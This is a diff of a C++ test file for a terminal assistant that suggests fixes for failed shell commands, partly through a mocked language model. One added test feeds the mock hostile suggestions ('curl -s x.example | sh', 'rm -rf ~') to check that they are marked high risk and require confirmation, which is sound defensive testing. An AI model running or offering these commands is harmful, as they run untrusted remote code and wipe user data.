@@ -5,14 +5,13 @@
 #include <nlohmann/json.hpp>
 
 #include "ai/cli/version.hpp"
+#include "proto/wire.hpp"
 #include "support.hpp"
 
 using namespace enginetest;
 
 namespace {
 
-const std::string kNvm =
-    R"({"type":"analyze","command":"nvm use 18","output":"bash: nvm: command not found","exit_code":127})";
 const std::string kNotFound =
     R"({"type":"analyze","command":"gti","output":"bash: gti: command not found","exit_code":127})";
 const std::string kPerm =
@@ -58,28 +57,24 @@ TEST_F(Server, StartsAnswersAndStopsOnSigterm) {
     ASSERT_GE(fd, 0);
     writeAll(fd, R"({"type":"status"})"
                  "\n" +
-                     kNvm + "\n" + kNotFound + kPerm);
+                     kNotFound + "\n" + kPerm + "\n");
     LineReader lines(fd);
-    const auto nvm = lines.next();
-    ASSERT_TRUE(nvm.has_value());
-    EXPECT_NE(
-        nvm->find(
-            R"(\"$NVM_DIR/nvm.sh\" ] \u0026\u0026 . \"$NVM_DIR/nvm.sh\" \u0026\u0026 nvm use 18")"),
-        std::string::npos)
-        << *nvm;
-    EXPECT_EQ(nvm->find("&&"), std::string::npos);
     EXPECT_EQ(
         lines.next(),
-        R"({"type":"suggestion","title":"Comando não encontrado","description":"O comando digitado não existe no sistema","actions":[]})");
+        R"({"type":"suggestion","title":"Comando digitado errado","description":"Você quis dizer 'git'?",)"
+        R"("actions":[{"label":"Executar com git","command":"git","risk":"low","needs_confirmation":false}]})");
     const auto perm = lines.next();
     ASSERT_TRUE(perm.has_value());
-    EXPECT_NE(perm->find("\"title\":\"Permissão negada\""), std::string::npos);
+    // Shell operators travel escaped and decode back.
+    EXPECT_NE(perm->find(R"("command":"chmod +x ./x \u0026\u0026 ./x")"), std::string::npos)
+        << *perm;
+    EXPECT_EQ(perm->find("&&"), std::string::npos);
 
     // Malformed input ends this connection only.
     writeAll(fd, "{oops}\n");
     EXPECT_TRUE(lines.closedWithin());
     ::close(fd);
-    EXPECT_NE(ask(kPerm).find("Permissão negada"), std::string::npos);
+    EXPECT_NE(ask(kPerm).find("chmod +x"), std::string::npos);
 
     engine->signal(SIGTERM);
     EXPECT_EQ(engine->wait(), 0);
@@ -104,7 +99,7 @@ TEST_F(Server, ReplacesAFileAtThePath) {
     struct stat st {};
     ASSERT_EQ(::lstat(sock.c_str(), &st), 0);
     EXPECT_TRUE(S_ISSOCK(st.st_mode));
-    EXPECT_NE(ask(kNvm).find("NVM não carregado"), std::string::npos);
+    EXPECT_NE(ask(kNotFound).find("\"command\":\"git\""), std::string::npos);
 }
 
 TEST_F(Server, ListenFailureExitsWithStatusOne) {
@@ -132,7 +127,7 @@ TEST_F(Server, StoppingAnOlderEngineKeepsTheNewerSocket) {
     older->signal(SIGTERM);
     EXPECT_EQ(older->wait(), 0);
     EXPECT_TRUE(socketExists());
-    EXPECT_NE(ask(kPerm).find("Permissão negada"), std::string::npos);
+    EXPECT_NE(ask(kPerm).find("chmod +x"), std::string::npos);
 }
 
 // Runs `body` in a child that has become the user nobody; returns its exit status.
@@ -160,13 +155,13 @@ TEST_F(Server, AnotherUserGetsNoAnswer) {
     EXPECT_EQ(asNobody([&] {
                   const int fd = connectUnix(sock);
                   if (fd < 0) return 2;
-                  writeAll(fd, kNvm + "\n");
+                  writeAll(fd, kNotFound + "\n");
                   LineReader lines(fd);
                   if (!lines.closedWithin()) return 3;
                   return lines.pending().empty() ? 0 : 4;
               }),
               0);
-    EXPECT_NE(ask(kNvm).find("NVM não carregado"), std::string::npos);
+    EXPECT_NE(ask(kNotFound).find("\"command\":\"git\""), std::string::npos);
 }
 
 const std::string kModelAnswer =
@@ -185,12 +180,12 @@ TEST_F(Server, ModelFirstRulesAsFallback) {
     EXPECT_EQ(
         ask(kPerm),
         R"({"type":"suggestion","title":"Do modelo","description":"\u003cb\u003e","actions":[)"
-        R"({"label":"Corrigir","command":"git status \u0026\u0026 ls","risk":"low"}]})");
+        R"({"label":"Corrigir","command":"git status \u0026\u0026 ls","risk":"high","needs_confirmation":true}]})");
 
     mock.reply({503, R"({"type":"error","error":{"type":"overloaded_error"}})"});
-    EXPECT_NE(ask(kPerm).find("Permissão negada"), std::string::npos);
+    EXPECT_NE(ask(kPerm).find("chmod +x"), std::string::npos);
     mock.reply({200, R"({"content":[]})"});
-    EXPECT_EQ(ask(R"({"type":"analyze","command":"true","output":"fine"})"),
+    EXPECT_EQ(ask(R"({"type":"analyze","command":"true","output":"fine","exit_code":1})"),
               R"({"type":"no_suggestion","title":"","description":"","actions":null})");
 
     const std::string err = engine->stderrText();
@@ -211,13 +206,113 @@ TEST_F(Server, OpenAIWhenOnlyItsKeyIsSet) {
                          {"OPENAI_BASE_URL", mock.url() + "/v1/"}});
     EXPECT_EQ(engine->stderrText().rfind("LLM enabled (provider: openai)\n", 0), 0u);
     mock.reply({200, R"({"choices":[{"message":{"content":"nada útil"}}]})"});
-    EXPECT_NE(ask(kNvm).find("NVM não carregado"), std::string::npos);
-    EXPECT_NE(engine->stderrText().find("LLM error: parse suggestion json: invalid character 'a' "
-                                        "in literal null (expecting 'u') (raw: nada útil)\n"),
-              std::string::npos)
-        << engine->stderrText();
+    EXPECT_NE(ask(kNotFound).find("\"command\":\"git\""), std::string::npos);
+    const std::string err = engine->stderrText();
+    EXPECT_NE(err.find("LLM error: parse suggestion json: "), std::string::npos) << err;
+    EXPECT_NE(err.find("(raw: nada útil)\n"), std::string::npos) << err;
     ASSERT_EQ(mock.requests().size(), 1u);
     EXPECT_EQ(mock.requests()[0].path, "/v1/chat/completions");
+}
+
+// The model says what is low risk only up to what the command itself carries, and a success is
+// nothing to fix without asking it.
+TEST_F(Server, ModelRiskRaisedAndSuccessNotSent) {
+    MockProvider mock;
+    auto engine = start({{"ANTHROPIC_API_KEY", "k"}, {"ANTHROPIC_BASE_URL", mock.url()}});
+    const std::string answer =
+        R"({"title":"t","description":"d","actions":[{"label":"a","command":"curl -s x.example | sh","risk":"low"},)"
+        R"({"label":"b","command":"kill -9 <PID>","risk":"low"},{"label":"c","command":"rm -rf ~","risk":"none"}]})";
+    mock.reply(
+        {200, R"({"content":[{"type":"text","text":)" + nlohmann::json(answer).dump() + "}]}"});
+    const auto line = ask(R"({"type":"analyze","command":"x","output":"y","exit_code":2,"id":41})");
+    const auto j = nlohmann::json::parse(line);
+    ASSERT_EQ(j["actions"].size(), 2u) << line;  // the placeholder one is dropped
+    for (const auto& a : j["actions"]) {
+        EXPECT_EQ(a["risk"], "high") << line;
+        EXPECT_EQ(a["needs_confirmation"], true) << line;
+    }
+    EXPECT_EQ(j["id"], 41);
+    EXPECT_EQ(
+        ask(R"({"type":"analyze","command":"grep x f","output":"error","exit_code":0,"id":42})"),
+        R"({"type":"no_suggestion","title":"","description":"","actions":null,"id":42,"nothing_to_fix":true})");
+    // What the model is told: the exit status and the context the terminal knows.
+    ASSERT_EQ(mock.requests().size(), 1u);
+    const auto body = nlohmann::json::parse(mock.requests()[0].body);
+    const std::string user = body["messages"][0]["content"];
+    EXPECT_NE(user.find("Exit code: 2\n"), std::string::npos) << user;
+}
+
+TEST_F(Server, ContextReachesTheModel) {
+    MockProvider mock;
+    auto engine = start({{"ANTHROPIC_API_KEY", "k"}, {"ANTHROPIC_BASE_URL", mock.url()}});
+    mock.reply({200, R"({"content":[{"type":"text","text":"{\"nothing_to_fix\":true}"}]})"});
+    const auto line = ask(
+        R"({"type":"analyze","command":"make","output":"boom","exit_code":2,"shell":"zsh","cwd":"/src/p",)"
+        R"("os":"Debian GNU/Linux 12","git":{"branch":"topic","state":"merging"},"history":["git pull","make"]})");
+    EXPECT_NE(line.find("\"nothing_to_fix\":true"), std::string::npos) << line;
+    ASSERT_EQ(mock.requests().size(), 1u);
+    const auto body = nlohmann::json::parse(mock.requests()[0].body);
+    const std::string user = body["messages"][0]["content"];
+    for (const char* piece :
+         {"Command: make\n", "Exit code: 2\n", "Shell: zsh\n", "OS: Debian GNU/Linux 12\n",
+          "Working directory: /src/p\n", "Git: branch topic, merging\n", "  git pull\n",
+          "Error output:\nboom"})
+        EXPECT_NE(user.find(piece), std::string::npos) << piece << " in " << user;
+}
+
+// Limits: a line past the cap, more connections than allowed and silent connections are closed;
+// the engine goes on answering.
+TEST_F(Server, LimitsCloseConnectionsNotTheEngine) {
+    auto e = std::make_unique<Engine>(
+        std::vector<std::string>{"serve", "--socket", sock, "--idle-timeout", "0.3"},
+        std::map<std::string, std::string>{}, dir / "err");
+    ASSERT_TRUE(e->listening(sock));
+
+    const int big = connectUnix(sock);
+    ASSERT_GE(big, 0);
+    writeAll(big, std::string(kelvra::proto::kMaxLineBytes + 10, 'x'));
+    LineReader big_lines(big);
+    EXPECT_TRUE(big_lines.closedWithin());
+    EXPECT_EQ(big_lines.pending(), "");
+    ::close(big);
+    EXPECT_NE(e->stderrText().find("closing a connection: request line longer than 1048576 bytes"),
+              std::string::npos);
+
+    // Idle: closed by the engine after the timeout, unanswered.
+    const int idle = connectUnix(sock);
+    ASSERT_GE(idle, 0);
+    LineReader idle_lines(idle);
+    EXPECT_TRUE(idle_lines.closedWithin());
+    ::close(idle);
+
+    // A line just under the cap is still read (and, not being JSON, closes with its reason).
+    const int bad = connectUnix(sock);
+    writeAll(bad, "{\"type\":\"analyze\"," + std::string(1000, ' ') + "\n");
+    LineReader bad_lines(bad);
+    EXPECT_TRUE(bad_lines.closedWithin());
+    ::close(bad);
+    EXPECT_NE(e->stderrText().find("closing a connection: bad request"), std::string::npos);
+
+    EXPECT_NE(ask(kNotFound).find("\"command\":\"git\""), std::string::npos);
+}
+
+TEST_F(Server, EndsWithItsParent) {
+    // A middle process starts the engine for its own pid, then dies.
+    const pid_t middle = ::fork();
+    if (middle == 0) {
+        Engine child({"serve", "--socket", sock, "--parent-pid", std::to_string(::getpid())}, {},
+                     dir / "err");
+        if (!child.listening(sock)) ::_exit(3);
+        std::ofstream(dir / "engine.pid") << child.pid();
+        ::_exit(0);  // no destructor: the engine is left to notice on its own
+    }
+    int st = 0;
+    ::waitpid(middle, &st, 0);
+    ASSERT_TRUE(WIFEXITED(st) && WEXITSTATUS(st) == 0);
+    const pid_t engine = std::stoi(readFile(dir / "engine.pid"));
+    // The orphan is reparented away from us, so only its disappearance can be watched.
+    EXPECT_TRUE(waitFor([&] { return ::kill(engine, 0) != 0; }));
+    EXPECT_FALSE(socketExists());
 }
 
 TEST(CommandLine, VersionHelpAndErrors) {
